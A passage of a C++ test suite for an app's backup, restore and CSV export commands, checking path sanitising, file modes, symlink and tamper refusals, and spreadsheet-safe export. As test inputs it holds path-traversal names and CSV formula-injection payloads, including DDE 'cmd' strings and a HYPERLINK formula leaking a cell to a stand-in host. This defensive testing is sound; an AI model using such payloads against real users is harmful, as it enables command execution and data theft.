// Backups, restore, the backup folder and CSV export through the dispatcher
// on a real data folder: names reduced to a file in the folder, owner-only
// files, no plaintext snapshot in the backup folder or left behind, only
// regular files restored, the list order, the refusals of
// delete, a restore that takes effect at the next start, and the CSV bytes.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <future>
#include <iterator>
#include <regex>
#include <string>
#include <vector>

#include "crypto/base64.h"
#include "crypto/vault.h"
#include "state/setup.h"
#include "support/test_support.h"

namespace velstrand::testing {
namespace {

namespace fs = std::filesystem;

// Reads the file byte for byte. A file that cannot be opened gives an empty string, so a
// comparison with expected content fails.
std::string read_bytes(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

// Replaces what the file held. The folder must already exist, because the stream does not create
// it.
void write_bytes(const fs::path& p, const std::string& bytes) {
  std::ofstream out(p, std::ios::binary | std::ios::trunc);
  out << bytes;
}

// Rows built from vectors: a braced pair of texts would read as a JSON object.
Json table(std::initializer_list<std::vector<std::string>> rows) {
  return Json(std::vector<std::vector<std::string>>(rows));
}

// Keeps just the permission bits, without the file type. If stat fails, the zeroed struct makes
// the result 0, which matches none of the expected modes.
unsigned mode_of(const fs::path& p) {
  struct stat st {};
  EXPECT_EQ(::stat(p.c_str(), &st), 0) << p;
  return st.st_mode & 0777;
}

// Fixture that runs the commands through the dispatcher and then looks at the files on disk
// directly, so modes, leftovers and links are checked apart from what a command answers.
class BackupTest : public DispatcherTest {
 protected:
  // The default folder under the data folder. It does not follow the backup_dir setting, so tests
  // that change the setting build their own paths.
  fs::path backups() const { return data_dir() / "backups"; }
  fs::path exports() const { return data_dir() / "exports"; }

  // Called without arguments, it sends no name and lets the command make one up.
  std::string backup(const Json& args = Json::object()) {
    return ok("backup_database", args).get<std::string>();
  }

  // Files in a folder whose names start with a dot (snapshots, probes).
  std::vector<std::string> hidden_files(const fs::path& dir) {
    std::vector<std::string> out;
    // The iterator throws if the folder is missing, and its order is unspecified; callers
    // therefore expect either nothing or a single name.
    for (const auto& e : fs::directory_iterator(dir)) {
      std::string name = e.path().filename();
      if (name.starts_with(".")) out.push_back(name);
    }
    return out;
  }

  // Reads the table itself instead of a command's answer. The ORDER BY gives a fixed order to
  // compare with, and a failed query is recorded and yields an empty list.
  std::vector<std::string> store_ids() {
    auto conn = lock_connection(state());
    EXPECT_TRUE(conn.ok());
    auto ids = (*conn)->query("SELECT id FROM store ORDER BY id",
                              [](const database::Row& r) { return r.text(0); });
    EXPECT_TRUE(ids.ok());
    return ids.ok() ? *ids : std::vector<std::string>{};
  }

  static Json error_of(const std::string& code, const std::string& message) {
    return Json{{"code", code}, {"message", message}};
  }
};

TEST_F(BackupTest, BackupNamesAreReducedToAFileInTheBackupFolder) {
  // A fresh data folder has no backup folder; the first backup creates it.
  EXPECT_FALSE(fs::exists(backups()));
  const std::string first = backup();
  const fs::path made(first);
  EXPECT_EQ(made.parent_path(), backups());
  EXPECT_TRUE(
      std::regex_match(made.filename().string(), std::regex(R"(velstrand_\d{8}_\d{6}\.vlbak)")))
      << first;
  // A blank name is treated like a missing one. The 11 extra characters are the separator and the
  // ten of "velstrand_", so the timestamp is left out of the comparison.
  EXPECT_EQ(backup({{"name", " \t"}}).substr(0, backups().string().size() + 11),
            (backups() / "velstrand_").string());

  struct Case {
    const char* name;
    const char* file;
  };
  for (auto c : {Case{"nightly.vlbak", "nightly.vlbak"}, Case{"x/y/weekly", "weekly.vlbak"},
                 Case{"..\\..\\win.vlbak", "win.vlbak"}, Case{"../../escape", "escape.vlbak"},
                 Case{"/etc/passwd", "passwd.vlbak"}, Case{"a/./", "a.vlbak"}}) {
    EXPECT_EQ(backup({{"name", c.name}}), (backups() / c.file).string()) << c.name;
    EXPECT_EQ(mode_of(backups() / c.file), 0600u) << c.name;
  }
  // This is where "../../escape" would land if it were resolved from the backup folder.
  EXPECT_FALSE(fs::exists(data_dir().parent_path() / "escape.vlbak"));
  EXPECT_EQ(mode_of(made), 0600u);

  // Nothing usable is left of these names. Unlike a single dot, a final ".." is not skipped in
  // favour of the part before it: "x/.." is refused and does not become x.vlbak.
  for (const char* bad : {"..", "x/..", "/", "\\", "./"}) {
    EXPECT_EQ(err("backup_database", {{"name", bad}}),
              error_of("INVALID_INPUT", "参数无效: 非法文件名"))
        << bad;
  }
  // No snapshot or partial file is left behind.
  EXPECT_TRUE(hidden_files(backups()).empty());
}

TEST_F(BackupTest, SnapshotIsRemovedWhenTheBackupCannotBeWritten) {
  // A folder that already has the target's name makes the final write fail, which takes the backup
  // down its error path with the snapshot still to be cleaned up.
  fs::create_directories(backups() / "blocked.vlbak");
  auto answer = err("backup_database", {{"name", "blocked"}});
  EXPECT_EQ(answer["code"], "IO_ERROR") << answer.dump();
  EXPECT_TRUE(hidden_files(backups()).empty());

  // A stale snapshot of the same stem is replaced, then removed.
  write_bytes(backups() / ".stale.snap.tmp", "left over");
  backup({{"name", "stale"}});
  EXPECT_TRUE(hidden_files(backups()).empty());
}

TEST_F(BackupTest, HiddenAndOverlongNamesAreRefused) {
  struct Case {
    std::string name;
    std::string message;
  };
  // The limit belongs to the file system, so the folder must exist before pathconf can be asked.
  // The length cases below are built from this value instead of a fixed number.
  const long name_max = [&] {
    fs::create_directories(backups());
    return ::pathconf(backups().c_str(), _PC_NAME_MAX);
  }();
  // The rule against hidden names applies after the path is reduced, as "x/.secret.vlbak" shows.
  // The long name counts with its six-byte suffix: under a limit of 255, 250 letters make 256
  // bytes and are refused.
  const Case cases[] = {
      {".vlbak", "参数无效: 非法文件名"},
      {"..vlbak", "参数无效: 非法文件名"},
      {".hidden", "参数无效: 非法文件名"},
      {"x/.secret.vlbak", "参数无效: 非法文件名"},
      {std::string(static_cast<size_t>(name_max) - 5, 'n'),
       "参数无效: 备份文件名过长: 文件名最多 " + std::to_string(name_max) + " 字节"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(err("backup_database", {{"name", c.name}}), error_of("INVALID_INPUT", c.message))
        << c.name;
  }
  // The folder is still empty, so the names are refused before a snapshot or partial file remains
  // there.
  EXPECT_TRUE(fs::is_empty(backups()));
  // The longest name the folder takes is written.
  const std::string longest(static_cast<size_t>(name_max) - 6, 'n');
  // One letter fewer than the refused name: 249 plus 6 is exactly 255 under the same limit.
  EXPECT_EQ(backup({{"name", longest}}), (backups() / (longest + ".vlbak")).string());
}

TEST_F(BackupTest, PlaintextSnapshotStaysInTheDataFolderAndLeftoversAreSwept) {
  fs::create_directories(backups());
  // What killed backups leave: snapshots in either folder (with SQLite's
  // side files) and a partial encrypted file.
  for (const fs::path& p :
       {data_dir() / ".velstrand_1.snap.tmp", data_dir() / ".velstrand_1.snap.tmp-wal",
        data_dir() / ".velstrand_1.snap.tmp-journal", backups() / ".old.snap.tmp",
        backups() / ".old.snap.tmp-shm", backups() / ".0123456789abcdef.vlbak.tmp"}) {
    // The content is no database, so the sweep must recognise these files without reading them as
    // one.
    write_bytes(p, "leftover");
  }
  // One that a backup in another process still holds is left alone.
  const fs::path busy = backups() / ".fedcba9876543210.vlbak.tmp";
  write_bytes(busy, "in progress");
  // flock locks belong to the open file description, so this lock also conflicts with a separate
  // open in the same process. That lets the test play the other process; closing the descriptor
  // releases it.
  int held = ::open(busy.c_str(), O_RDONLY | O_CLOEXEC);
  ASSERT_EQ(::flock(held, LOCK_EX), 0);

  // An ordinary backup triggers the sweep, and the lock is held until it has returned.
  backup({{"name", "swept"}});
  ::close(held);
  // Just the locked file remains. The finished swept.vlbak has no leading dot and so is not listed
  // here.
  EXPECT_EQ(hidden_files(backups()), std::vector<std::string>{busy.filename()});
  // Covers the leftovers planted in the data folder, their side files and the snapshot this backup
  // made itself.
  for (const auto& e : fs::directory_iterator(data_dir())) {
    EXPECT_EQ(e.path().filename().string().find(".snap.tmp"), std::string::npos) << e.path();
  }
}

// Restores from a FIFO, a folder and an oversized file. Each must be refused with its own message
// before anything is staged.
TEST_F(BackupTest, RestoreRefusesAnythingButARegularFileOfAtMostTwoGibibytes) {
  fs::create_directories(backups());
  ASSERT_EQ(::mkfifo((backups() / "pipe.vlbak").c_str(), 0600), 0);
  fs::create_directory(backups() / "folder.vlbak");
  {
    // Sparse: 3 GiB long, no space taken.
    int fd = ::open((backups() / "huge.vlbak").c_str(), O_WRONLY | O_CREAT | O_CLOEXEC, 0600);
    ASSERT_GE(fd, 0);
    // 3 << 30 is 3,221,225,472 bytes, above the 2 GiB limit of 2,147,483,648. Starting from off_t
    // keeps the shift out of int, where the value would not fit.
    ASSERT_EQ(::ftruncate(fd, off_t{3} << 30), 0);
    ::close(fd);
  }
  struct Case {
    const char* file;
    const char* message;
  } cases[] = {
      {"pipe.vlbak", "参数无效: 备份不是普通文件: pipe.vlbak"},
      {"folder.vlbak", "参数无效: 备份不是普通文件: folder.vlbak"},
      {"huge.vlbak", "参数无效: 备份文件过大（超过 2 GiB）: huge.vlbak"},
  };
  for (const auto& c : cases) {
    // A FIFO with no writer would block an open without O_NONBLOCK for good.
    auto answer = std::async(std::launch::async, [&] {
      return call("restore_database", {{"backupPath", (backups() / c.file).string()}});
    });
    // The restore runs on its own thread so that a blocked open shows up as a timeout instead of
    // hanging the whole test run.
    if (answer.wait_for(std::chrono::seconds(20)) != std::future_status::ready) {
      ADD_FAILURE() << c.file << ": restore blocked";
      // Opening the write end releases a reader stuck in open; otherwise get() below would wait
      // forever. With O_NONBLOCK this open fails at once when there is no reader, hence the check
      // before close.
      int unblock = ::open((backups() / c.file).c_str(), O_WRONLY | O_NONBLOCK);
      if (unblock >= 0) ::close(unblock);
    }
    commands::Answer a = answer.get();
    EXPECT_FALSE(a.ok) << c.file;
    EXPECT_EQ(a.value, error_of("INVALID_INPUT", c.message)) << c.file;
    // A refused file must leave no staged database behind, since the next start would take it
    // over.
    EXPECT_FALSE(fs::exists(data_dir() / "restore-staging.db")) << c.file;
  }
}

TEST_F(BackupTest, ListShowsOnlyBackupsNewestFirst) {
  // A backup folder that does not exist yet gives an empty list, not an error.
  EXPECT_EQ(ok("list_backups"), Json::array());

  // Made in an order that differs from the times set below, so a list in order of creation or name
  // would fail.
  backup({{"name", "old"}});
  backup({{"name", "new"}});
  backup({{"name", "mid"}});
  // The suffix is matched with its case and at the very end of the name, so neither this file nor
  // part.vlbak.tmp is listed.
  write_bytes(backups() / "upper.VLBAK", "x");
  write_bytes(backups() / "part.vlbak.tmp", "x");
  write_bytes(backups() / "notes.txt", "x");
  // Backups made within moments of each other could share a time; steps of 24 hours make the order
  // certain.
  const auto now = fs::file_time_type::clock::now();
  fs::last_write_time(backups() / "old.vlbak", now - std::chrono::hours(48));
  fs::last_write_time(backups() / "mid.vlbak", now - std::chrono::hours(24));
  fs::last_write_time(backups() / "new.vlbak", now);

  Json list = ok("list_backups");
  std::vector<std::string> names;
  for (const auto& b : list) names.push_back(b["name"]);
  EXPECT_EQ(names, (std::vector<std::string>{"new.vlbak", "mid.vlbak", "old.vlbak"}));
  std::vector<std::string> keys;
  for (auto& [k, v] : list[0].items()) keys.push_back(k);
  EXPECT_EQ(keys, (std::vector<std::string>{"name", "path", "sizeBytes", "modifiedAt"}));
  EXPECT_EQ(list[0]["path"], (backups() / "new.vlbak").string());
  // The size is that of the encrypted file on disk, not of the database inside it.
  EXPECT_EQ(list[0]["sizeBytes"], fs::file_size(backups() / "new.vlbak"));
  EXPECT_TRUE(std::regex_match(list[0]["modifiedAt"].get<std::string>(),
                               std::regex(R"(\d{4}-\d{2}-\d{2} \d{2}:\d{2}:\d{2})")));
}

// Deleting takes a bare file name and, unlike creating a backup, does not reduce a path to one.
// The two files made first would be hit if a path or a different case were accepted.
TEST_F(BackupTest, DeleteRefusesAnythingButABackupFileInTheFolder) {
  backup({{"name", "keep"}});
  const fs::path outside = data_dir() / "outside.vlbak";
  write_bytes(outside, "not yours");

  struct Case {
    const char* name;
    Json answer;
  };
  // The cases show the order of the checks: empty or "..", then separators, then the suffix, then
  // existence. "x/keep.vlbak" is refused although its last part names a real backup, and ".vlbak"
  // because nothing stands before the suffix.
  const Case cases[] = {
      {"..", error_of("INVALID_INPUT", "参数无效: 非法备份文件名")},
      {"", error_of("INVALID_INPUT", "参数无效: 非法备份文件名")},
      {"../outside.vlbak", error_of("INVALID_INPUT", "参数无效: 备份文件名不能包含路径")},
      {"x/keep.vlbak", error_of("INVALID_INPUT", "参数无效: 备份文件名不能包含路径")},
      {"..\\outside.vlbak", error_of("INVALID_INPUT", "参数无效: 备份文件名不能包含路径")},
      {"keep.vlbak/", error_of("INVALID_INPUT", "参数无效: 备份文件名不能包含路径")},
      {"notes.txt", error_of("INVALID_INPUT", "参数无效: 只能删除 .vlbak 备份文件")},
      {"KEEP.VLBAK", error_of("INVALID_INPUT", "参数无效: 只能删除 .vlbak 备份文件")},
      {".vlbak", error_of("INVALID_INPUT", "参数无效: 只能删除 .vlbak 备份文件")},
      {"gone.vlbak", error_of("NOT_FOUND", "未找到: 备份不存在: gone.vlbak")},
  };
  for (const auto& c : cases)
    EXPECT_EQ(err("delete_backup", {{"name", c.name}}), c.answer) << c.name;
  EXPECT_TRUE(fs::exists(outside));
  EXPECT_TRUE(fs::exists(backups() / "keep.vlbak"));

  // A link in the folder is removed itself; what it points to stays.
  fs::create_symlink(outside, backups() / "link.vlbak");
  EXPECT_TRUE(ok("delete_backup", {{"name", "link.vlbak"}}).is_null());
  // is_symlink looks at the link itself; exists would follow it and report on the target.
  EXPECT_FALSE(fs::is_symlink(backups() / "link.vlbak"));
  EXPECT_EQ(read_bytes(outside), "not yours");

  EXPECT_TRUE(ok("delete_backup", {{"name", "keep.vlbak"}}).is_null());
  EXPECT_FALSE(fs::exists(backups() / "keep.vlbak"));
  EXPECT_EQ(err("delete_backup", {{"name", "keep.vlbak"}})["code"], "NOT_FOUND");
}

// Writes a marker and a store before the backup and changes both afterwards, so a restored
// database can be told from the live one by its settings and by its rows.
TEST_F(BackupTest, RestoreIsStagedAndTakenOverAtTheNextStart) {
  add_stores({"store-before"}, "A1PA6795UKMFR9");
  ok("set_config", {{"key", "marker"}, {"value", "at backup"}});
  const std::string path = backup({{"name", "point"}});
  add_stores({"store-after"}, "A1PA6795UKMFR9");
  ok("set_config", {{"key", "marker"}, {"value", "after backup"}});

  const fs::path staged = data_dir() / "restore-staging.db";
  // The answer is the path of the staged file. Restoring just prepares that file; the swap happens
  // at startup.
  EXPECT_EQ(ok("restore_database", {{"backupPath", path}}), staged.string());
  EXPECT_EQ(mode_of(staged), 0600u);
  // The live database is untouched until the restart.
  EXPECT_EQ(ok("get_config", {{"key", "marker"}}), "after backup");
  EXPECT_EQ(store_ids(), (std::vector<std::string>{"store-after", "store-before"}));

  restart();
  // The staged file is used up by the start, so a later start does not restore a second time.
  EXPECT_FALSE(fs::exists(staged));
  EXPECT_EQ(ok("get_config", {{"key", "marker"}}), "at backup");
  // The store added after the backup is gone: a restore replaces the database and does not merge
  // into it.
  EXPECT_EQ(store_ids(), std::vector<std::string>{"store-before"});
  EXPECT_EQ(ok("db_integrity_check"), "ok");
}

TEST_F(BackupTest, TamperedOrForeignBackupIsRefusedAndNothingIsStaged) {
  ok("set_config", {{"key", "marker"}, {"value", "live"}});
  const fs::path path = backup({{"name", "tampered"}});
  std::string sealed = read_bytes(path);
  // Changes one character in the middle. Writing B where an A stands, and A otherwise, makes sure
  // that the text really differs.
  sealed[sealed.size() / 2] = sealed[sealed.size() / 2] == 'A' ? 'B' : 'A';
  write_bytes(path, sealed);

  // A backup made under another install secret.
  TempDir other_dir;
  {
    NoShell shell;
    // Sets up a second install in its own folder, with its own vault and database.
    auto other = run_setup(other_dir.path(), shell);
    ASSERT_TRUE(other.ok());
    auto conn = lock_connection(**other);
    ASSERT_TRUE(conn.ok());
    // VACUUM INTO writes a complete copy to a separate file, so the bytes can be read while the
    // source database stays open.
    ASSERT_TRUE((*conn)->execute("VACUUM INTO ?1", (other_dir.path() / "snap.db").string()).ok());
    // Seals the copy in the form a backup has, base64 of the database and then encryption, so the
    // key is what sets it apart from a backup of this install.
    auto sealed_other = crypto::encrypt_secret(
        (*other)->vault(), crypto::base64_encode(read_bytes(other_dir.path() / "snap.db")));
    ASSERT_TRUE(sealed_other.ok());
    write_bytes(backups() / "foreign.vlbak", *sealed_other);
  }

  // A changed file and a foreign key give the same answer, because decryption fails alike for
  // both.
  const Json refused = error_of("INTERNAL", "解密失败（密钥不匹配或数据被篡改）");
  EXPECT_EQ(err("restore_database", {{"backupPath", path.string()}}), refused);
  EXPECT_EQ(err("restore_database", {{"backupPath", (backups() / "foreign.vlbak").string()}}),
            refused);
  EXPECT_FALSE(fs::exists(data_dir() / "restore-staging.db"));

  // A start after the refusals must come up with the live data, which shows that nothing was
  // queued for takeover.
  restart();
  EXPECT_EQ(ok("get_config", {{"key", "marker"}}), "live");
}

TEST_F(BackupTest, BackupOfANewerSchemaIsRefusedAndAnEarlierStagedRestoreStays) {
  ok("set_config", {{"key", "marker"}, {"value", "at backup"}});
  const std::string point = backup({{"name", "point"}});
  const fs::path staged = data_dir() / "restore-staging.db";
  // Stages a valid restore first and keeps its bytes, so the later refusal can be shown to leave
  // it alone.
  ASSERT_EQ(ok("restore_database", {{"backupPath", point}}), staged.string());
  const std::string earlier = read_bytes(staged);

  // A backup sealed by this install whose database a later version wrote.
  {
    const fs::path snapshot = data_dir() / "newer.db";
    exec_sql("VACUUM INTO ?1", snapshot.string());
    {
      auto conn = database::Connection::open(snapshot);
      ASSERT_TRUE(conn.ok());
      // One above the 17 that the refusal names as the highest supported version. The inner block
      // closes the connection before the file is read back and sealed.
      ASSERT_TRUE(conn->execute_batch("PRAGMA user_version = 18").ok());
    }
    auto sealed =
        crypto::encrypt_secret(state().vault(), crypto::base64_encode(read_bytes(snapshot)));
    ASSERT_TRUE(sealed.ok());
    write_bytes(backups() / "newer.vlbak", *sealed);
    fs::remove(snapshot);
  }
  EXPECT_EQ(err("restore_database", {{"backupPath", (backups() / "newer.vlbak").string()}}),
            error_of("INVALID_INPUT",
                     "参数无效: 备份的数据库版本(18)高于应用支持的版本(17), 请升级应用"));
  // Compared inside EXPECT_TRUE so that a failure does not print two whole databases.
  EXPECT_TRUE(read_bytes(staged) == earlier) << "the earlier staged restore changed";

  // The live marker now differs from the backup's, so reading "at backup" after the start proves
  // that the earlier staged file was taken over.
  ok("set_config", {{"key", "marker"}, {"value", "after backup"}});
  restart();
  EXPECT_EQ(ok("get_config", {{"key", "marker"}}), "at backup");
}

TEST_F(BackupTest, RestoreReadsOnlyFilesOfTheBackupFolder) {
  const fs::path path = backup({{"name", "good"}});
  const fs::path copy = data_dir() / "good.vlbak";
  fs::copy_file(path, copy);
  const Json refused = error_of("INVALID_INPUT", "参数无效: 只能从备份目录中的备份文件恢复");
  // A copy next to the folder, the same copy reached through the folder and "..", a bare name, the
  // folder itself, its parent and a system file. The copy is a valid backup, so its location is
  // what gets it refused.
  for (const std::string& p :
       {copy.string(), (backups() / ".." / "good.vlbak").string(), std::string("good.vlbak"),
        backups().string(), (backups() / "..").string(), std::string("/etc/passwd")}) {
    EXPECT_EQ(err("restore_database", {{"backupPath", p}}), refused) << p;
  }
  EXPECT_FALSE(fs::exists(data_dir() / "restore-staging.db"));

  // A path inside the folder passes the location check, so the missing file is reported by the
  // read with the system's own text.
  EXPECT_EQ(err("restore_database", {{"backupPath", (backups() / "missing.vlbak").string()}}),
            error_of("INTERNAL", "读取备份失败: No such file or directory"));
}

TEST_F(BackupTest, RestoreDoesNotFollowALinkOutOfTheBackupFolder) {
  // A sound backup of this install, kept outside the folder and reached
  // through a link planted in it.
  const fs::path made = backup({{"name", "elsewhere"}});
  const fs::path outside = data_dir() / "elsewhere.vlbak";
  // The backup is moved, not copied, so the link is the one way to reach it from the folder. Its
  // path passes the location check, and the refusal has to come from opening it.
  fs::rename(made, outside);
  fs::create_symlink(outside, backups() / "link.vlbak");

  Json answer = err("restore_database", {{"backupPath", (backups() / "link.vlbak").string()}});
  ASSERT_TRUE(answer.is_object()) << answer;
  EXPECT_EQ(answer["code"], "INTERNAL") << answer;
  // Just the start of the message is compared, as the rest is the system's wording for the failed
  // open.
  EXPECT_TRUE(answer["message"].get<std::string>().starts_with("读取备份失败: ")) << answer;
  EXPECT_FALSE(fs::exists(data_dir() / "restore-staging.db"));
}

TEST_F(BackupTest, ContentThatIsNoDatabaseIsNeverStaged) {
  ok("set_config", {{"key", "marker"}, {"value", "live"}});
  // Sealed with this install's own vault, so decryption succeeds and the check of the decrypted
  // content is what must refuse it.
  auto sealed =
      crypto::encrypt_secret(state().vault(), crypto::base64_encode(std::string(4096, 'x')));
  ASSERT_TRUE(sealed.ok());
  fs::create_directories(backups());
  write_bytes(backups() / "junk.vlbak", *sealed);

  Json answer = err("restore_database", {{"backupPath", (backups() / "junk.vlbak").string()}});
  EXPECT_EQ(answer["code"], "INTERNAL");
  const std::string message = answer["message"];
  // Bytes that are no database may be noticed when the file is opened or by the integrity check
  // after it, so either message is accepted.
  EXPECT_TRUE(message.starts_with("完整性检查失败: ") ||
              message.starts_with("打开待校验 DB 失败: "))
      << message;
  EXPECT_FALSE(fs::exists(data_dir() / "restore-staging.db"));
  // The vault key is the one hidden file that belongs here; a second name would be a temporary
  // file left by the refused restore.
  EXPECT_EQ(hidden_files(data_dir()), std::vector<std::string>{".vault_key"});

  restart();
  EXPECT_FALSE(fs::exists(data_dir() / "restore-staging.db"));
  EXPECT_EQ(ok("get_config", {{"key", "marker"}}), "live");
}

TEST_F(BackupTest, BackupFolderSettingIsTrimmedCheckedAndReset) {
  const std::string default_dir = backups().string();
  EXPECT_EQ(ok("get_backup_dir"), default_dir);
  // Resetting works without an earlier setting and gives the same answer as reading the default.
  EXPECT_EQ(ok("reset_backup_dir"), default_dir);

  const fs::path chosen = data_dir() / "chosen" / "deeper";
  // The surrounding blanks are cut off, and both missing levels of the path are created.
  EXPECT_EQ(ok("set_backup_dir", {{"dir", "  " + chosen.string() + "\t"}}), chosen.string());
  EXPECT_TRUE(fs::is_directory(chosen));
  // Whether the folder can be written to is tried out with a probe file, which must be gone again.
  EXPECT_FALSE(fs::exists(chosen / ".vl_write_probe"));
  EXPECT_EQ(ok("get_backup_dir"), chosen.string());
  // New backups and the list both follow the setting, not the default folder.
  EXPECT_EQ(backup({{"name", "there"}}), (chosen / "there.vlbak").string());
  EXPECT_EQ(ok("list_backups")[0]["path"], (chosen / "there.vlbak").string());

  write_bytes(data_dir() / "plain.txt", "x");
  EXPECT_EQ(err("set_backup_dir", {{"dir", (data_dir() / "plain.txt").string()}}),
            error_of("INVALID_INPUT", "参数无效: 所选路径不是文件夹"));
  EXPECT_EQ(err("set_backup_dir", {{"dir", " "}}),
            error_of("INVALID_INPUT", "参数无效: 备份目录不能为空"));
  // Root may write whatever the permission bits say, so this refusal can be tested just for other
  // users.
  if (::geteuid() != 0) {
    const fs::path locked = data_dir() / "locked";
    fs::create_directories(locked);
    fs::permissions(locked, fs::perms::owner_read | fs::perms::owner_exec);
    Json answer = err("set_backup_dir", {{"dir", locked.string()}});
    EXPECT_EQ(answer["message"], "备份目录不可写: Permission denied");
    fs::permissions(locked, fs::perms::owner_all);
  }
  // The refused folders have not replaced the one chosen before.
  EXPECT_EQ(ok("get_backup_dir"), chosen.string());

  EXPECT_EQ(ok("reset_backup_dir"), default_dir);
  // Resetting removes the stored key instead of writing the default path into it.
  EXPECT_EQ(err("get_config", {{"key", "backup_dir"}})["code"], "NOT_FOUND");
}

TEST_F(BackupTest, ExportWritesBomQuotingAndOneRecordPerRow) {
  const std::string path =
      ok("export_csv",
         {{"filename", "report.csv"},
          {"headers", {"a", "b"}},
          {"rows", table({{"1", "x,y"}, {"say \"hi\"", "two\nlines"}, {"", "中文"}})}})
          .get<std::string>();
  EXPECT_EQ(path, (exports() / "report.csv").string());
  // The literal is split after the byte order mark because the a that follows would be read as
  // another hex digit of \xBF. Inner quotes are doubled, a line break stays inside its quoted
  // field, and an empty first field leaves just the comma.
  EXPECT_EQ(read_bytes(path),
            "\xEF\xBB\xBF"
            "a,b\n1,\"x,y\"\n\"say \"\"hi\"\"\",\"two\nlines\"\n,中文\n");
  EXPECT_EQ(mode_of(path), 0600u);

  // One empty field, or none, is written as two quotes.
  ok("export_csv",
     {{"filename", "single.csv"}, {"headers", {"h"}}, {"rows", table({{""}, {"cr\r"}})}});
  // A lone empty field becomes two quotes, so its record is not a blank line. A carriage return
  // alone is enough for a field to be quoted.
  EXPECT_EQ(read_bytes(exports() / "single.csv"),
            "\xEF\xBB\xBF"
            "h\n\"\"\n\"cr\r\"\n");
  ok("export_csv",
     {{"filename", "empty.csv"}, {"headers", Json::array()}, {"rows", Json::array()}});
  // Even an empty header list is written as a record; without rows, it is the whole file after the
  // mark.
  EXPECT_EQ(read_bytes(exports() / "empty.csv"), "\xEF\xBB\xBF\"\"\n");
}

// Fields of a CSV text as a spreadsheet reads them (quotes undone).
std::vector<std::vector<std::string>> read_csv(std::string_view text) {
  std::vector<std::vector<std::string>> records;
  std::vector<std::string> record;
  std::string field;
  bool quoted = false;
  // Inside quotes, commas and line feeds are content. A doubled quote adds one quote and skips its
  // partner; a single one ends the quoted part.
  for (size_t i = 0; i < text.size(); ++i) {
    char ch = text[i];
    if (quoted) {
      if (ch != '"') {
        field += ch;
      } else if (i + 1 < text.size() && text[i + 1] == '"') {
        field += '"';
        ++i;
      } else {
        quoted = false;
      }
    } else if (ch == '"') {
      quoted = true;
    } else if (ch == ',') {
      record.push_back(std::move(field));
      // A string that was moved from is valid but its content is unspecified, so it is cleared
      // before the next field grows in it.
      field.clear();
    } else if (ch == '\n') {
      record.push_back(std::move(field));
      field.clear();
      records.push_back(std::move(record));
      record.clear();
    } else {
      field += ch;
    }
  }
  // A record is stored when its line feed is met, so the text must end with one, as the export's
  // does.
  return records;
}

TEST_F(BackupTest, ExportedCellsNeverRunAsFormulasAndNumbersStayNumbers) {
  // The purchase list as the inventory page sends it, with names an
  // attacker chose.
  const std::vector<std::string> headers = {"SKU",      "ASIN",       "可售",    "在途",
                                            "日均销量", "建议采购量", "断货风险"};
  struct Cell {
    std::string sent;
    std::string read;
  };
  // A cell that starts with =, +, -, @, a tab or a carriage return gets a leading apostrophe
  // unless it is a complete number. So -12.5 and +4.E+2 stay, while "-" and "-1e" are prefixed;
  // "SKU-=1" stays because its first character is a letter.
  const Cell cells[] = {
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")",
       "'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")"},
      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
      {"\t=1+1", "'\t=1+1"},
      {"\r=1+1", "'\r=1+1"},
      {"-", "'-"},
      {"+", "'+"},
      {"-1e", "'-1e"},
      {"-12.5", "-12.5"},
      {"+3", "+3"},
      {"1e-3", "1e-3"},
      {"-.5", "-.5"},
      {"+4.E+2", "+4.E+2"},
      {"0", "0"},
      {"SKU-=1", "SKU-=1"},
      {"", ""},
  };
  Json rows = Json::array();
  // The text under test stands in the first and the last column, with signed numbers between them
  // that must come through unchanged.
  for (const auto& c : cells) rows.push_back({c.sent, "B0TEST", "-3", "+2", "1.5", "12", c.sent});
  const std::string path = ok(
      "export_csv", {{"filename", "采购单_2026-06-05.csv"}, {"headers", headers}, {"rows", rows}});

  const std::string bytes = read_bytes(path);
  ASSERT_TRUE(bytes.starts_with("\xEF\xBB\xBF"));
  // Skips the three bytes of the mark, which would otherwise stick to the first header.
  auto records = read_csv(std::string_view(bytes).substr(3));
  ASSERT_EQ(records.size(), std::size(cells) + 1);
  EXPECT_EQ(records[0], headers);
  for (size_t i = 0; i < std::size(cells); ++i) {
    const std::string& read = cells[i].read;
    EXPECT_EQ(records[i + 1],
              (std::vector<std::string>{read, "B0TEST", "-3", "+2", "1.5", "12", read}))
        << cells[i].sent;
  }
  // Quoting still follows the plain rules: only the field with a comma, a
  // quote or a line break is quoted.
  EXPECT_NE(bytes.find("\n'+cmd|' /C calc'!A0,B0TEST,-3,+2,1.5,12,'+cmd|' /C calc'!A0\n"),
            std::string::npos);
  // The apostrophe stands inside the quotes, so the prefix is added before the field is quoted for
  // its carriage return.
  EXPECT_NE(bytes.find("\n\"'\r=1+1\",B0TEST"), std::string::npos);
}

TEST_F(BackupTest, ExportNamesAreReducedAndBadInputWritesNothing) {
  struct Case {
    const char* name;
    const char* file;
  };
  // Names are reduced to their last part as for backups, but a leading space is kept.
  for (auto c : {Case{"../../vl-escape-probe/out.csv", "out.csv"}, Case{"a\\b\\win.csv", "win.csv"},
                 Case{"/tmp/abs.csv", "abs.csv"}, Case{" spaced.csv", " spaced.csv"}}) {
    EXPECT_EQ(
        ok("export_csv", {{"filename", c.name}, {"headers", {"h"}}, {"rows", table({{"v"}})}}),
        (exports() / c.file).string())
        << c.name;
  }
  // The folder named in the path is not created either, not just left without a file.
  EXPECT_FALSE(fs::exists(data_dir().parent_path() / "vl-escape-probe"));

  const Json rows = table({{"1", "2"}});
  EXPECT_EQ(err("export_csv", {{"filename", "  "}, {"headers", {"a", "b"}}, {"rows", rows}}),
            error_of("INVALID_INPUT", "参数无效: 导出文件名不能为空"));
  EXPECT_EQ(err("export_csv", {{"filename", "x/.."}, {"headers", {"a", "b"}}, {"rows", rows}}),
            error_of("INVALID_INPUT", "参数无效: 非法文件名"));
  // The first row fits and the second is too wide, so the refusal comes after a valid record. The
